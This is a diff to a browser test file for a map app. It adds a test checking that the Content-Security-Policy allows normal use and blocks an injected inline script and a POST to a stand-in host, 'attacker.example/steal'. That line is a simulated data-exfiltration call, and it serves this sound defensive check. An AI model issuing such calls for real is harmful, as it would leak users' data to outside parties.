@@ -1,6 +1,7 @@
 import assert from "node:assert/strict";
 import { after, before, describe, it } from "node:test";
 import { appUrl, backend, closeBrowser, freshPage } from "./browser.ts";
+import { mapPhone } from "./inApp.ts";
 
 type LogLine = { msg: unknown; tag: unknown; authorization: string | null };
 
@@ -47,6 +48,67 @@ describe("the root view", () => {
     await panel.getByRole("button", { name: "Retry" }).click();
     await panel.waitFor({ state: "detached" });
     await introduction.waitFor();
+    await context.close();
+  });
+
+  it("holds to its Content-Security-Policy: the app runs without a violation, an injected script or foreign call does not", async () => {
+    const { context, page } = await mapPhone("/map");
+    const violations: string[] = [];
+    page.on("console", (m) => {
+      if (/Content Security Policy/i.test(m.text())) violations.push(m.text());
+    });
+    await context.addInitScript(() =>
+      document.addEventListener("securitypolicyviolation", (e) => {
+        const seen = ((window as unknown as { __csp?: string[] }).__csp ??= []);
+        seen.push(`${e.effectiveDirective} ${e.blockedURI} ${e.sample} ${e.sourceFile}:${e.lineNumber}`);
+      }),
+    );
+    await page.reload();
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
+    assert.match(policy ?? "", /script-src 'self' 'wasm-unsafe-eval'(;|$)/);
+    // The map with its tiles, fog and weather, and a dialog, run under it.
+    await page.locator("[data-player-marker]").waitFor({ state: "visible", timeout: 20_000 });
+    await page.getByRole("button", { name: "Start Walking" }).click();
+    const tutorial = page.getByRole("button", { name: "Got it" });
+    const noGoal = page.getByRole("button", { name: "Just walk — no goal" });
+    await Promise.race([tutorial.waitFor({ timeout: 10_000 }), noGoal.waitFor({ timeout: 10_000 })]);
+    if (await tutorial.isVisible()) await tutorial.click();
+    await noGoal.waitFor();
+    await page.keyboard.press("Escape");
+    const loaded = (await backend.requests()).map((r) => r.path);
+    assert.ok(
+      loaded.some((p) => p.startsWith("/tiles/")),
+      "the tiles load",
+    );
+    assert.deepEqual(await page.evaluate(() => (window as unknown as { __csp?: string[] }).__csp ?? []), []);
+    assert.deepEqual(violations, []);
+    assert.deepEqual(await page.evaluate(() => (window as unknown as { __csp?: string[] }).__csp ?? []), []);
+
+    // What an injection would try: an inline script, a script from elsewhere, a call elsewhere.
+    const outcome = await page.evaluate(async () => {
+      const inline = document.createElement("script");
+      inline.textContent = "window.__injected = true";
+      document.head.append(inline);
+      let foreignCall = "sent";
+      try {
+        await fetch("https://attacker.example/steal", { method: "POST", body: "x" });
+      } catch {
+        foreignCall = "refused";
+      }
+      await new Promise((r) => setTimeout(r, 100));
+      return {
+        ran: (window as unknown as { __injected?: boolean }).__injected === true,
+        foreignCall,
+        seen: (window as unknown as { __csp?: string[] }).__csp ?? [],
+      };
+    });
+    assert.equal(outcome.ran, false);
+    assert.equal(outcome.foreignCall, "refused");
+    assert.ok(
+      outcome.seen.some((v) => v.startsWith("script-src-elem inline")),
+      outcome.seen.join(", "),
+    );
+    assert.ok(outcome.seen.some((v) => v.startsWith("connect-src https://attacker.example")));
     await context.close();
   });
 });
